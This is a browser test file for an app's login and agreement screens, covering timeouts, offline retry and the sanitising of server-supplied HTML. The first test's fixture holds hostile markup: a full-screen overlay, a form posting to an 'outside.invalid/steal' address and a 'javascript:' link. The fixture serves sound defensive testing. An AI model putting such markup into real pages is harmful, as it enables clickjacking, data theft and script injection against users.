import type { Locator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { openApp, screenshot, setupApp, currentRoute as route } from './support';

const app = setupApp();

/**
 * Each fragment tries one thing: a fixed layer over the whole screen, a form posting to another
 * host, an ordinary outside link and a `javascript:` link. The styled paragraph beside them is
 * harmless content.
 */
const HOSTILE_AGREEMENT =
  '<h2>服务协议</h2><p style="color:#C43B8E">第一条 正文</p>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,0.8)">覆盖层</div>' +
  '<form action="https://outside.invalid/steal"><input name="q" value="x"><button>提交</button></form>' +
  '<p><a href="https://outside.invalid/terms">外部链接</a> <a href="javascript:alert(1)">脚本链接</a></p>';

/**
 * Waits for the privacy dialog as well as the route, because the route changes before the screen
 * can be used.
 */
async function toSignIn(page: Page) {
  await expect.poll(() => route(page), { timeout: 8000 }).toBe('/LoginPage');
  await page.getByRole('dialog', { name: '用户隐私政策和服务协议' }).waitFor();
}

describe('server HTML', () => {
  it('stays inside its box, submits nothing and opens links outside the app', async () => {
    const { page, context } = app.get();
    await page.route('**/api/bus/common/getCarAgreementService/14', (r) =>
      r.fulfill({ json: { code: 1, message: 'ok', data: { content: HOSTILE_AGREEMENT } } }),
    );
    // Registered on the context, since the link opens a new page that a handler on `page` would
    // not cover. The `.invalid` domain is reserved and does not resolve, so without this reply the
    // new page would show an error.
    await context.route('https://outside.invalid/**', (r) =>
      r.fulfill({ contentType: 'text/html', body: '<p>outside</p>' }),
    );
    await openApp(page);
    await toSignIn(page);
    await page.getByText('《服务协议》').click();
    await expect.poll(() => route(page)).toBe('/HtmlPage');
    const body = page.locator('.html-page-body');
    await body.getByText('覆盖层').waitFor();
    await screenshot(page, 'hostile-agreement');

    // The form must be gone with its controls, as a button left behind would still invite a tap.
    expect(await body.locator('form, input, button').count()).toBe(0);
    // A fixed element with `inset:0` normally fills the window. Its top and bottom edges are
    // compared with those of the body to show that the body holds it in.
    const overlay = await body.getByText('覆盖层').boundingBox();
    const box = await body.boundingBox();
    expect(overlay!.y).toBeGreaterThanOrEqual(box!.y);
    expect(overlay!.y + overlay!.height).toBeLessThanOrEqual(box!.y + box!.height);
    // The app bar is still what a tap on it reaches.
    const back = page.getByRole('button', { name: '返回' }).last();
    // Asks the browser which element lies at the centre of the button. `contains` also accepts a
    // child such as an icon, while an overlay lying above would make it false.
    const topmost = await back.evaluate((el) => {
      const r = el.getBoundingClientRect();
      return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2));
    });
    expect(topmost).toBe(true);

    const appUrl = page.url();
    // The wait starts together with the click; started afterwards, it could miss the new page.
    const [outside] = await Promise.all([
      context.waitForEvent('page'),
      body.getByText('外部链接').click(),
    ]);
    await outside.waitForLoadState();
    expect(outside.url()).toBe('https://outside.invalid/terms');
    // The script link must do nothing: same address, same route, and still two pages, the app and
    // the outside one opened before.
    await body.getByText('脚本链接').click();
    expect(page.url()).toBe(appUrl);
    expect(await route(page)).toBe('/HtmlPage');
    expect(context.pages()).toHaveLength(2);

    await back.click();
    await expect.poll(() => route(page)).toBe('/LoginPage');
  });
});

/** Every snack-bar text shown from now on: a time-out's notice outlives no fast-forward. */
async function recordSnacks(page: Page): Promise<() => Promise<string[]>> {
  // Call this before the action under test, since earlier texts are not collected. Neighbouring
  // repeats are dropped, so a notice that changes in the document without changing its text counts
  // once. The returned function reads the list as it stands at that moment.
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { __snacks: string[] }).__snacks = seen;
    new MutationObserver(() => {
      for (const el of document.querySelectorAll('[role="status"]')) {
        const text = el.textContent ?? '';
        if (seen.at(-1) !== text) seen.push(text);
      }
    }).observe(document.body, { childList: true, subtree: true, characterData: true });
  });
  return () => page.evaluate(() => (window as unknown as { __snacks: string[] }).__snacks);
}

/** Moves the page's clock on in small steps until `what` is gone, so a 1 s notice is still up. */
async function runUntilGone(page: Page, what: Locator): Promise<void> {
  // At most 40 steps of 250 ms, so 10 seconds of page time. One large jump would run past the end
  // of the notice too, and small steps stop soon after the dialog closes.
  for (let i = 0; i < 40 && (await what.count()) > 0; i++) await page.clock.runFor(250);
  expect(await what.count()).toBe(0);
}

describe('a request that never answers', () => {
  it('closes the loading dialog after the time-out with a notice', async () => {
    const { page } = app.get();
    const hung: string[] = [];
    // Taken, and never answered.
    await page.route('**/api/bus/common/user/send_code', (r) => void hung.push(r.request().url()));
    await openApp(page);
    await toSignIn(page);
    await page.getByRole('button', { name: '同意' }).click();
    await page.getByLabel('帐号').fill('13912345678');
    const snacks = await recordSnacks(page);
    await page.locator('.send-code-button').click();
    const loading = page.getByRole('alertdialog', { name: '正在发送...' });
    await loading.waitFor();
    await expect.poll(() => hung.length).toBe(1);
    await page.clock.runFor(25_000);
    expect(await loading.count()).toBe(1);
    await runUntilGone(page, loading);
    await expect.poll(snacks).toEqual(['验证码发送失败']);
    expect(await page.locator('.send-code-button').textContent()).toBe('获取验证码');
  });

  it('shows the time-out text where the screen shows the failure itself', async () => {
    const { page } = app.get();
    await page.route('**/api/bus/common/user/token', () => {});
    await openApp(page);
    await toSignIn(page);
    await page.getByRole('button', { name: '同意' }).click();
    await page.getByLabel('同意用户协议和隐私').click();
    await page.getByLabel('帐号').fill('13912345678');
    await page.getByLabel('验证码').fill('123456');
    const snacks = await recordSnacks(page);
    await page.getByRole('button', { name: '登录' }).click();
    const loading = page.getByRole('alertdialog', { name: '正在登录...' });
    await loading.waitFor();
    await page.clock.runFor(28_000);
    await runUntilGone(page, loading);
    await expect.poll(snacks).toEqual(['连接超时']);
    expect(await route(page)).toBe('/LoginPage');
  });
});

describe('a screen whose code does not load', () => {
  it('goes on from the welcome screen and offers a retry instead of a dead screen', async () => {
    const { page, context } = app.get();
    const errors: string[] = [];
    // Gathers uncaught errors of the page. A failed import has to end in the retry view and not
    // also as an unhandled rejection.
    page.on('pageerror', (error) => errors.push(error.message));
    await openApp(page);
    // The badge shows that the welcome screen has loaded. Going offline earlier would stop the app
    // itself, and going offline later could let the next screen's code through.
    await expect.poll(() => page.getByTestId('welcome-badge').textContent()).toBe('3');
    await context.setOffline(true);
    const failed = page.getByRole('alert').filter({ hasText: '网络异常' });
    await failed.waitFor({ timeout: 10_000 });
    // The route has already moved on although its screen is missing, so the retry has to fill that
    // same page.
    expect(await route(page)).toBe('/LoginPage');
    await screenshot(page, 'page-load-failed');
    await context.setOffline(false);
    // Online again before the tap, because the retry fetches the code once more.
    await failed.getByRole('button', { name: '重试' }).click();
    await page.getByRole('dialog', { name: '用户隐私政策和服务协议' }).waitFor();
    expect(await failed.count()).toBe(0);
    expect(errors).toEqual([]);
  });
});
